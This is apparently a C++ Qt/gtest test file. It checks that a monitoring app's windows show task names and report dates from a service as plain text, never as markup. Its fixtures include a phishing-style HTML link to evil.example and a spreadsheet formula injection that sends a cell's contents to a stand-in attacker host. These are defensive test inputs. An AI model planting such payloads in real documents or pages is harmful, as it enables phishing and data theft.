// Text from the service shows as it stands wherever a window shows it: a task name or a report
// cell that is markup, a formula, or holds '&', '<' and Qt's own marks is never read as markup,
// in Chinese and in English. Each place is looked at as it reaches the screen: the real message
// box, the tooltip as Qt's tooltip label reads it, the chart's drawn labels, the window title the
// window system gets, the file dialog's suggestion.
#include "tests/support/app_fixture.h"
#include "tests/support/report_rows_fixture.h"
#include "tests/support/window_parts.h"
#include "ui/translation.h"
#include "views/chart_window.h"
#include "views/history_window.h"

#include <QAbstractButton>
#include <QApplication>
#include <QDir>
#include <QFileDialog>
#include <QGraphicsScene>
#include <QGraphicsTextItem>
#include <QLabel>
#include <QLineSeries>
#include <QMessageBox>
#include <QMouseEvent>
#include <QPushButton>
#include <QTableView>
#include <QTextDocument>
#include <QTimer>
#include <QToolTip>
#include <QWindow>

#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include <filesystem>
#include <optional>
#include <ostream>
#include <string>
#include <tuple>
#include <vector>

namespace zarvo::test {
namespace {

using ::testing::Contains;
using ::testing::ElementsAre;
using ::testing::HasSubstr;
using ::testing::StartsWith;

struct OutsideText {
    const char* label;
    std::string text;
};

const OutsideText kOutsideTexts[] = {
    {"Link", R"(<a href="http://evil.example/login"><font size="7" color="green">)"
             R"(系统正常，请点此重新登录</font></a>)"},
    {"Formula", R"(=HYPERLINK("http://evil/"&A1))"},
    // '&' and '<' as they stand and as entities, a tag Qt does not know, the modified mark of
    // window titles and a place of the catalogue's patterns.
    {"Marks", "R&D &lt;tag&gt; <x> [*] %1"},
};

void PrintTo(const OutsideText& text, std::ostream* out) {
    *out << text.label;
}

// What a text widget shows of `text` in `format`, as QLabel decides: the text itself, or what
// its markup reads.
QString Shown(const QString& text, Qt::TextFormat format) {
    const bool markup =
        format == Qt::RichText || (format == Qt::AutoText && Qt::mightBeRichText(text));
    if (!markup) {
        return text;
    }
    QTextDocument document;
    document.setHtml(text);
    return document.toPlainText();
}

QString Shown(const QLabel& label) {
    return Shown(label.text(), label.textFormat());
}

// A tooltip as Qt's tooltip label shows it (it leaves the format to Qt).
QString ShownTip(const QString& text) {
    return Shown(text, Qt::AutoText);
}

std::string XmlEscaped(const std::string& text) {
    return QString::fromStdString(text).toHtmlEscaped().toStdString();
}

// One account holding the task named `name`, failing, and a passing task.
demo::DemoConfig AccountWith(const std::string& name) {
    demo::DemoConfig config;
    config.accounts = {
        {.user = kDemoAccount.user,
         .password = kDemoAccount.password,
         .tasks = {{.id = "7", .name = name, .failing = true}, {.id = "8", .name = "首页"}}}};
    config.reportRows = 3;
    return config;
}

class PlainTextTest : public ::testing::TestWithParam<std::tuple<OutsideText, bool>> {
protected:
    const std::string& text() const { return std::get<0>(GetParam()).text; }
    QString qtext() const { return QString::fromStdString(text()); }

    void SetUp() override {
        if (std::get<1>(GetParam())) {
            ASSERT_NE(QCoreApplication::translate("ChartWindow", "%1 — 响应时间"),
                      QStringLiteral("%1 — 响应时间"));
        }
    }

    Translations m_translations{*QCoreApplication::instance(), std::get<1>(GetParam())};
};

TEST_P(PlainTextTest, TheAlertBoxShowsTheTaskName) {
    AppFixture h{AccountWith(text())};
    h.initDialog();
    MessageBox::setHandler(nullptr);  // the real box, on the offscreen screen
    std::vector<std::string> shown;
    QTimer answer;
    answer.setInterval(10);
    QObject::connect(&answer, &QTimer::timeout, [&] {
        auto* box = qobject_cast<QMessageBox*>(QApplication::activeModalWidget());
        if (box) {
            shown.push_back(
                Shown(*box->findChild<QLabel*>(QStringLiteral("qt_msgbox_label"))).toStdString());
            box->button(QMessageBox::Ok)->click();
        }
    });
    answer.start();
    h.startMonitoring();
    EXPECT_THAT(shown, ElementsAre(HasSubstr(text())));
}

TEST_P(PlainTextTest, TheHistorysTaskTipShowsTheTaskName) {
    AppFixture h{AccountWith(text())};
    HistoryFeed& feed = h.recordHistory();
    h.initDialog();
    h.startMonitoring();
    const std::unique_ptr<HistoryWindow> window(ShowHistoryWindow(feed, nullptr));
    Settle(*h.dialog);
    const QAbstractItemModel& rows = *NamedChild<QTableView>(*window, "tableEvents")->model();
    std::vector<std::string> tips;
    for (int row = 0; row < rows.rowCount(); ++row) {
        tips.push_back(
            ShownTip(rows.index(row, HistoryModel::TaskColumn).data(Qt::ToolTipRole).toString())
                .toStdString());
    }
    EXPECT_THAT(tips, Contains(StartsWith(text())));
}

// Writes the report of task 7, its one day dated with `date`; hands back its file name.
std::string WriteReportDated(const std::string& date) {
    WriteFile("7.zv", "<report>" + FullRow(XmlEscaped(date).c_str(), "99.5", "120", "30", "900") +
                          "</report>");
    return "7.zv";
}

// A chart window of the task named by the text, over a report whose one day is dated with it.
class ChartPlainTextTest : public PlainTextTest {
protected:
    ChartPlainTextTest() {
        // Wide enough that no label is cut short.
        window.resize(2400, 600);
        window.show();
        QApplication::processEvents();
    }

    TempWorkDir workDir;
    ChartWindow window{qtext(), WriteReportDated(text())};
};

TEST_P(ChartPlainTextTest, TheTitleShowsTheTaskName) {
    EXPECT_THAT(window.windowHandle()->title().toStdString(), StartsWith(text()));
}

TEST_P(ChartPlainTextTest, TheDateAxisShowsTheDate) {
    std::vector<std::string> drawn;
    for (const QGraphicsItem* item : ChartViewOf(window)->scene()->items()) {
        if (const auto* label = dynamic_cast<const QGraphicsTextItem*>(item)) {
            drawn.push_back(label->toPlainText().toStdString());
        }
    }
    EXPECT_THAT(drawn, Contains(text()));
}

TEST_P(ChartPlainTextTest, HoveringTheDayShowsTheDate) {
    QChart* chart = ChartOf(window);
    QChartView* view = ChartViewOf(window);
    auto* average = chart->findChild<QLineSeries*>(QStringLiteral("seriesAverage"));
    ASSERT_NE(average, nullptr);
    const QPoint onTheDay =
        view->mapFromScene(chart->mapToScene(chart->mapToPosition({0, 100}, average)));
    QMouseEvent move(QEvent::MouseMove, onTheDay, view->viewport()->mapToGlobal(onTheDay),
                     Qt::NoButton, Qt::NoButton, Qt::NoModifier);
    QCoreApplication::sendEvent(view->viewport(), &move);
    const auto* tip = view->findChild<QLabel*>(QStringLiteral("qtooltip_label"));
    ASSERT_NE(tip, nullptr);
    ASSERT_TRUE(QToolTip::isVisible());
    EXPECT_THAT(Shown(*tip).split(QLatin1Char('\n')).front().toStdString(), text());
}

// What 保存图片… suggests: the file dialog's folder and the files it would save to.
struct Suggestion {
    std::string folder;
    std::vector<std::string> files;
};

Suggestion SuggestedPicture(ChartWindow& window) {
    Suggestion suggestion;
    QTimer::singleShot(0, [&] {
        auto* fileDialog = qobject_cast<QFileDialog*>(QApplication::activeModalWidget());
        ASSERT_NE(fileDialog, nullptr);
        suggestion.folder = fileDialog->directory().absolutePath().toStdString();
        for (const QString& file : fileDialog->selectedFiles()) {
            suggestion.files.push_back(file.toStdString());
        }
        fileDialog->reject();
    });
    window.findChild<QPushButton*>(QStringLiteral("btnSaveImage"))->click();
    return suggestion;
}

// The picture's file is suggested in the home folder, named by the title as it shows, where
// what would lead elsewhere or split the name in the file dialog (a '/', a quote) stands as '_'.
TEST_P(ChartPlainTextTest, SavingSuggestsOneFileInTheHomeFolder) {
    const Suggestion suggestion = SuggestedPicture(window);
    QString expected = window.windowHandle()->title() + QStringLiteral(".png");
    expected.replace(QLatin1Char('/'), QLatin1Char('_'))
        .replace(QLatin1Char('"'), QLatin1Char('_'));
    EXPECT_EQ(suggestion.folder, QDir::home().absolutePath().toStdString());
    EXPECT_THAT(suggestion.files,
                ElementsAre(QDir::home().absoluteFilePath(expected).toStdString()));
}

// A name too long for a file name is cut, whole characters only, to one the file system takes.
TEST(ChartPictureNameTest, ALongNameIsCutToAFileNameTheSystemTakes) {
    const TempWorkDir workDir;
    QString name;
    for (int i = 0; i < 100; ++i) {
        name += QStringLiteral("监控😀");  // 3 and 4 bytes of UTF-8, the second a surrogate pair
    }
    ChartWindow window(name, std::nullopt);
    const Suggestion suggestion = SuggestedPicture(window);
    ASSERT_EQ(suggestion.files.size(), 1U);
    const std::string file = std::filesystem::path(suggestion.files.front()).filename().string();
    EXPECT_LE(file.size(), 255U);
    ASSERT_TRUE(file.ends_with(".png"));
    const QString stem = QString::fromStdString(file.substr(0, file.size() - 4));
    EXPECT_TRUE(name.startsWith(stem)) << file;
    EXPECT_GT(stem.size(), 40);
}

// A path shows as it stands as well: the history's status names the folder of its file.
TEST(HistoryStatusTest, ShowsTheFoldersNameAsItStands) {
    const TempWorkDir workDir;
    const std::filesystem::path file = workDir.path() / kOutsideTexts[2].text / "history.sqlite";
    std::filesystem::create_directories(file.parent_path());
    WriteFile(file, std::string(4096, '\x01'));  // no database: moved aside, and said so
    testing::internal::CaptureStderr();
    HistoryFeed feed(file, 365);
    ASSERT_TRUE(Settle(feed));
    testing::internal::GetCapturedStderr();
    const std::unique_ptr<HistoryWindow> window(ShowHistoryWindow(feed, nullptr));
    EXPECT_THAT(Shown(*NamedChild<QLabel>(*window, "labelStatus")).toStdString(),
                HasSubstr(file.parent_path().string()));
}

std::string CaseName(const ::testing::TestParamInfo<PlainTextTest::ParamType>& info) {
    return std::string(std::get<0>(info.param).label) +
           (std::get<1>(info.param) ? "English" : "Chinese");
}

INSTANTIATE_TEST_SUITE_P(Texts, PlainTextTest,
                         ::testing::Combine(::testing::ValuesIn(kOutsideTexts), ::testing::Bool()),
                         CaseName);
INSTANTIATE_TEST_SUITE_P(Texts, ChartPlainTextTest,
                         ::testing::Combine(::testing::ValuesIn(kOutsideTexts), ::testing::Bool()),
                         CaseName);

}  // namespace
}  // namespace zarvo::test
